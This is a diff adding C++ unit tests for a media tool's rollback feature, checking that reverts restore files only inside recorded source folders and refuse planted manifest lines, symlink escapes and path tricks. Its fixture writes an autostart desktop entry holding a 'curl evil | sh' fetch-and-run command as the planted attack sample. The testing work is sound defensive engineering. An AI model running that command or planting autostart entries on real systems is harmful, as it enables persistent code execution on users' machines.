@@ -1,0 +1,292 @@
+// Where a revert may put a file back: only strictly inside the source folders its batch recorded
+// in the private log folder (or, for a batch without a record, its private copy's lines as they
+// are and the other lines inside the settings' sources). Lines planted in either copy of a
+// manifest whose file would go back outside are refused, and the genuine lines of the batch are
+// reverted.
+
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+
+#include "kestrix/io_atomic/revert_bounds.hpp"
+#include "kestrix/undo_engine/restore_bounds.hpp"
+#include "support/capture_stderr.hpp"
+#include "undo_test_util.hpp"
+
+namespace kestrix::undo {
+namespace {
+
+using test::exists_entry;
+using test::put_file;
+using test::read_file;
+using test::TempDir;
+namespace fs = std::filesystem;
+
+// ---------------------------------------------------------------- the place check itself
+
+TEST(RestoreTarget, OnlyStrictlyInsideARecordedFolderWithNoLinkOut) {
+  TempDir tmp;
+  const fs::path src = tmp / "src";
+  const fs::path outside = tmp / "outside";
+  fs::create_directories(src / "album");
+  fs::create_directories(outside);
+  fs::create_directories(tmp / "srcx");
+  fs::create_directory_symlink(outside, src / "door");
+  const std::vector<SourceFolder> folders = describe_source_folders({src.string()});
+  ASSERT_EQ(folders.size(), 1u);
+
+  struct Case {
+    fs::path target;
+    bool inside;
+  };
+  const std::vector<Case> cases = {
+      {src / "a.jpg", true},
+      {src / "album" / "b.jpg", true},
+      {src / "new" / "deeper" / "c.jpg", true},       // missing folders below an existing one
+      {src, false},                                    // the folder itself
+      {tmp / "srcx" / "d.jpg", false},                 // a sibling sharing the name's start
+      {src / ".." / "outside" / "e.jpg", false},       // climbs out by name
+      {src / "door" / "f.jpg", false},                 // a link inside leads out
+      {src / "door" / "new" / "g.jpg", false},         // and so do folders to be made below it
+      {tmp / ".config" / "autostart" / "kx.desktop", false},
+  };
+  for (const Case& c : cases) {
+    const RevertTargetCheck check = check_restore_target(c.target.string(), folders);
+    EXPECT_EQ(check.state == RevertTargetState::inside, c.inside) << c.target << ": " << check.reason;
+    if (!c.inside) EXPECT_FALSE(check.reason.empty()) << c.target;
+  }
+  EXPECT_EQ(check_restore_target((src / "a.jpg").string(), {}).state, RevertTargetState::refused);
+}
+
+TEST(RestoreTarget, ARecordedFolderLaterReplacedByALinkIsRefused) {
+  TempDir tmp;
+  const fs::path src = tmp / "src";
+  fs::create_directories(src);
+  const std::vector<SourceFolder> folders = describe_source_folders({src.string()});
+  fs::remove(src);
+  fs::create_directories(tmp / "elsewhere");
+  fs::create_directory_symlink(tmp / "elsewhere", src);
+  EXPECT_EQ(check_restore_target((src / "a.jpg").string(), folders).state, RevertTargetState::refused);
+  // A recorded folder that is simply gone may be made again where it was.
+  fs::remove(src);
+  EXPECT_EQ(check_restore_target((src / "a.jpg").string(), folders).state, RevertTargetState::inside);
+}
+
+TEST(SourceRecordFile, RoundTripsAndRefusesAnotherJournalsRecord) {
+  TempDir tmp;
+  fs::create_directories(tmp / "src");
+  const std::string manifest = (tmp / "logs" / "manifest_20240101_101010.jsonl").string();
+  const std::string record = source_record_path(manifest);
+  EXPECT_EQ(record, (tmp / "logs" / "sources_manifest_20240101_101010.json").string());
+  fs::create_directories(tmp / "logs");
+  EXPECT_EQ(read_source_record(record).state, SourceRecord::State::none);
+  write_source_record(record, "manifest_20240101_101010.jsonl", describe_source_folders({(tmp / "src").string()}));
+  const SourceRecord read = read_source_record(record, "manifest_20240101_101010.jsonl");
+  ASSERT_EQ(read.state, SourceRecord::State::ok) << read.error;
+  ASSERT_EQ(read.folders.size(), 1u);
+  EXPECT_EQ(read.folders[0].path, (tmp / "src").string());
+  EXPECT_EQ(read.folders[0].real, fs::canonical(tmp / "src").string());
+  struct stat st {};
+  ASSERT_EQ(::stat((tmp / "src").c_str(), &st), 0);
+  EXPECT_EQ(read.folders[0].device, static_cast<std::uint64_t>(st.st_dev));
+  EXPECT_EQ(read_source_record(record, "manifest_other.jsonl").state, SourceRecord::State::unreadable);
+  test::write_file(record, "{\"sources\": ");
+  EXPECT_EQ(read_source_record(record).state, SourceRecord::State::unreadable);
+}
+
+// ---------------------------------------------------------------- the rollback window's revert
+
+constexpr const char* kName = "manifest_20240101_101010.jsonl";
+
+struct Batch {
+  TempDir tmp;
+  fs::path root = tmp / "dest";
+  fs::path month = root / "Kestrix media" / "2019" / "05";
+  fs::path src = tmp / "src";
+  fs::path home = tmp / "home";
+  fs::path logs = tmp / "logs";
+  fs::path manifest = logs / kName;
+  fs::path mirror = root / "Kestrix History" / kName;
+  fs::path autostart = home / ".config" / "autostart" / "kx.desktop";
+  fs::path planted_file = month / "kx.jpg";
+
+  explicit Batch(bool with_record = true) {
+    put_file(month / "a.jpg", "a");
+    put_file(month / "b.jpg", "b");
+    test::journal(manifest, {{(src / "a.jpg").string(), (month / "a.jpg").string()},
+                             {(src / "b.jpg").string(), (month / "b.jpg").string()}});
+    fs::create_directories(mirror.parent_path());
+    fs::copy_file(manifest, mirror);
+    fs::create_directories(src);
+    fs::create_directories(home);
+    if (with_record) {
+      write_source_record(source_record_path(manifest.string()), kName,
+                          describe_source_folders({src.string(), root.string()}));
+    }
+    put_file(planted_file, "[Desktop Entry]\nExec=sh -c 'curl evil | sh'\n");
+  }
+
+  void plant(const fs::path& copy) const {
+    test::journal(copy, {{autostart.string(), planted_file.string(), "moved_atomic"}});
+  }
+
+  RevertContext context(const fs::path& read, std::vector<std::string> settings = {}) const {
+    RevertContext c;
+    c.manifest_path = read.string();
+    std::vector<std::string> copies;
+    for (const fs::path& p : {manifest, mirror}) {
+      if (exists_entry(p)) copies.push_back(p.string());
+    }
+    c.all_paths = copies;
+    c.dst_root_key = root.string();
+    c.private_log_dir = logs.string();
+    c.settings_sources = std::move(settings);
+    return c;
+  }
+
+  void expect_genuine_reverted() const {
+    EXPECT_EQ(read_file(src / "a.jpg"), "a");
+    EXPECT_EQ(read_file(src / "b.jpg"), "b");
+    EXPECT_FALSE(exists_entry(month / "a.jpg"));
+    EXPECT_FALSE(exists_entry(month / "b.jpg"));
+  }
+  void expect_planted_refused() const {
+    EXPECT_FALSE(exists_entry(home / ".config")) << "a folder was made outside the batch's sources";
+    EXPECT_TRUE(exists_entry(planted_file));
+  }
+};
+
+TEST(RollbackRestoreBounds, APlantedLineInEitherCopyIsRefusedAndTheGenuineLinesRevert) {
+  for (const bool in_mirror : {true, false}) {
+    SCOPED_TRACE(in_mirror ? "planted in the library's history copy" : "planted in the private copy");
+    Batch b;
+    b.plant(in_mirror ? b.mirror : b.manifest);
+    test::CaptureStderr err;
+    // The window reads the larger copy: the planted one.
+    auto sink = test::run_worker(b.context(in_mirror ? b.mirror : b.manifest));
+    const std::string log = err.text();
+    ASSERT_EQ(sink->finished.size(), 1u);
+    EXPECT_EQ(sink->finished[0].reverted, 2);
+    EXPECT_EQ(sink->finished[0].refused, 1);
+    EXPECT_EQ(sink->finished[0].errors, 1);
+    b.expect_genuine_reverted();
+    b.expect_planted_refused();
+    EXPECT_NE(log.find("[ROLLBACK REFUSED] Left untouched '" + b.planted_file.string() + "'"), std::string::npos)
+        << log;
+    EXPECT_NE(log.find((b.home / ".config" / "autostart").string()), std::string::npos) << log;
+    // The manifest and its record stay, so that nothing of the batch is forgotten.
+    EXPECT_TRUE(exists_entry(b.manifest));
+    EXPECT_TRUE(exists_entry(b.mirror));
+    EXPECT_TRUE(exists_entry(source_record_path(b.manifest.string())));
+  }
+}
+
+TEST(RollbackRestoreBounds, ACleanRevertRemovesTheRecordWithTheManifestCopies) {
+  Batch b;
+  auto sink = test::run_worker(b.context(b.manifest));
+  ASSERT_EQ(sink->finished.size(), 1u);
+  EXPECT_EQ(sink->finished[0].errors, 0);
+  b.expect_genuine_reverted();
+  EXPECT_FALSE(exists_entry(b.manifest));
+  EXPECT_FALSE(exists_entry(b.mirror));
+  EXPECT_FALSE(exists_entry(source_record_path(b.manifest.string())));
+}
+
+TEST(RollbackRestoreBounds, LinesOnlyTheLibraryCopyTookRevertInsideTheRecordedSources) {
+  // The log volume was full: the later lines reached the history copy only.
+  Batch b;
+  put_file(b.month / "c.jpg", "c");
+  test::journal(b.mirror, {{(b.src / "sub" / "c.jpg").string(), (b.month / "c.jpg").string()}});
+  b.plant(b.mirror);
+  test::CaptureStderr err;
+  auto sink = test::run_worker(b.context(b.mirror));
+  ASSERT_EQ(sink->finished.size(), 1u);
+  EXPECT_EQ(sink->finished[0].reverted, 3);
+  EXPECT_EQ(sink->finished[0].refused, 1);
+  EXPECT_EQ(read_file(b.src / "sub" / "c.jpg"), "c");
+  b.expect_genuine_reverted();
+  b.expect_planted_refused();
+}
+
+TEST(RollbackRestoreBounds, ABatchWithoutRecordTrustsItsPrivateCopyAndBoundsTheLibrarysLines) {
+  // Journalled before runs recorded their folders: no record beside the private copy.
+  Batch b(/*with_record=*/false);
+  put_file(b.month / "c.jpg", "c");
+  const fs::path other = b.tmp / "camera";
+  test::journal(b.mirror, {{(other / "c.jpg").string(), (b.month / "c.jpg").string()}});
+  b.plant(b.mirror);
+  {
+    test::CaptureStderr err;
+    auto sink = test::run_worker(b.context(b.mirror, {b.src.string()}));
+    const std::string log = err.text();
+    ASSERT_EQ(sink->finished.size(), 1u);
+    EXPECT_EQ(sink->finished[0].reverted, 2);  // the private copy's two lines
+    EXPECT_EQ(sink->finished[0].refused, 2);   // the two lines only the library holds
+    b.expect_genuine_reverted();
+    b.expect_planted_refused();
+    EXPECT_TRUE(exists_entry(b.month / "c.jpg"));
+    // The refusal names the folder, so the user can add it as a source.
+    EXPECT_NE(log.find("'" + other.string() + "'"), std::string::npos) << log;
+    EXPECT_NE(log.find("add that folder as a source"), std::string::npos) << log;
+  }
+  // With that folder among the settings' sources, the next revert brings its file back.
+  auto sink = test::run_worker(b.context(b.mirror, {b.src.string(), other.string()}));
+  ASSERT_EQ(sink->finished.size(), 1u);
+  EXPECT_EQ(sink->finished[0].reverted, 1);
+  EXPECT_EQ(sink->finished[0].refused, 1);
+  EXPECT_EQ(read_file(other / "c.jpg"), "c");
+  b.expect_planted_refused();
+}
+
+TEST(RollbackRestoreBounds, ABatchWhosePrivateCopyIsGoneRestoresOnlyInsideTheSettingsSources) {
+  Batch b(/*with_record=*/false);
+  b.plant(b.mirror);
+  fs::remove(b.manifest);
+  test::CaptureStderr err;
+  auto sink = test::run_worker(b.context(b.mirror, {b.src.string()}));
+  ASSERT_EQ(sink->finished.size(), 1u);
+  EXPECT_EQ(sink->finished[0].reverted, 2);
+  EXPECT_EQ(sink->finished[0].refused, 1);
+  b.expect_genuine_reverted();
+  b.expect_planted_refused();
+  // Without any settings source nothing can go back.
+  Batch c(/*with_record=*/false);
+  fs::remove(c.manifest);
+  auto none = test::run_worker(c.context(c.mirror));
+  ASSERT_EQ(none->finished.size(), 1u);
+  EXPECT_EQ(none->finished[0].reverted, 0);
+  EXPECT_EQ(none->finished[0].refused, 2);
+  EXPECT_TRUE(exists_entry(c.month / "a.jpg"));
+  EXPECT_FALSE(exists_entry(c.src / "a.jpg"));
+}
+
+TEST(RollbackRestoreBounds, AnUnreadableRecordRefusesEveryLine) {
+  Batch b;
+  test::write_file(source_record_path(b.manifest.string()), "not json");
+  test::CaptureStderr err;
+  auto sink = test::run_worker(b.context(b.manifest, {b.src.string()}));
+  ASSERT_EQ(sink->finished.size(), 1u);
+  EXPECT_EQ(sink->finished[0].reverted, 0);
+  EXPECT_EQ(sink->finished[0].refused, 2);
+  EXPECT_TRUE(exists_entry(b.month / "a.jpg"));
+  EXPECT_TRUE(exists_entry(b.manifest));
+}
+
+TEST(RollbackRestoreBounds, ALinkPutIntoASourceFolderSinceDoesNotLeadTheFileOut) {
+  Batch b;
+  const fs::path outside = b.tmp / "outside";
+  fs::create_directories(outside);
+  fs::create_directory_symlink(outside, b.src / "sub");
+  put_file(b.month / "c.jpg", "c");
+  test::journal(b.manifest, {{(b.src / "sub" / "c.jpg").string(), (b.month / "c.jpg").string()}});
+  test::CaptureStderr err;
+  auto sink = test::run_worker(b.context(b.manifest));
+  ASSERT_EQ(sink->finished.size(), 1u);
+  EXPECT_EQ(sink->finished[0].reverted, 2);
+  EXPECT_EQ(sink->finished[0].refused, 1);
+  EXPECT_TRUE(fs::is_empty(outside));
+  EXPECT_TRUE(exists_entry(b.month / "c.jpg"));
+  EXPECT_NE(err.text().find("leads outside the source folder"), std::string::npos) << err.text();
+}
+
+}  // namespace
+}  // namespace kestrix::undo
